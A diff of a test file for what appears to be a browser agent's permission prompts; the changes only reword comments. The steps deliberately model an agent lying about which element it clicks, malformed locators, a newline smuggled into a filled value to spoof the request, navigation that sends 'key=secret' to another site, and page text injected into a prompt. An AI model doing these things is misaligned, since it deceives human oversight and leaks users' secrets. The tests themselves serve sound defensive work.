@@ -58,7 +58,8 @@ it('a permission request names the element, the text and the site of a browser a
   const steps = [
     use('browser_open', { url: `${elsewhere}/bank` }),
     use('browser_click', { ...css('#send'), ...lie }),
-    // Malformed locators must not make the permission request name only the harmless button.
+    // This locator is malformed. The permission request must not name only the harmless button that the agent claims to
+    // click.
     use('browser_click', { locator: { kind: 7, value: '#send' }, ...lie }),
     use('browser_click', { locator_kind: 'role', locator_value: 'button >> css=#send', ...lie }),
     use('browser_fill', { ...css('input'), value: 'Eve\non http://localhost' }),
@@ -87,7 +88,7 @@ it('an agent with the permission mode “Project access” still needs permissio
     use('browser_open', { url: `${site.origin}/bank` }),
     use('browser_click', { locator_kind: 'text', locator_value: 'Close the banner' }),
     use('browser_navigate', { url: `${elsewhere}/?key=secret` }),
-    // The local page redirects to another site while the tool is looking for the button.
+    // Opens a local page that redirects to another site while the next tool call is looking for the button.
     use('browser_navigate', { url: `${site.origin}/shop` }),
     use('browser_click', { ...css('#send'), timeout_ms: 20_000 }),
     use('browser_click', css('#send')),
@@ -110,7 +111,8 @@ it("a page can't insert text into a prompt that the application writes for the u
   const chat = await working.newChat();
   await showChat(page, chat);
   await eventually(async () => {
-    // On a busy computer, the first page of the panel may take longer to load than the agent waits.
+    // Repeats this until it succeeds. The panel's first page may load slowly on a busy computer, and the agent waits
+    // only for a limited time.
     const open = use('browser_open', { url: `${site.origin}/leads` });
     await working.submit(chat, open, crypto.randomUUID());
     await page.getByRole('button', { name: 'Ask agent to fix' }).click({ timeout: 20_000 });
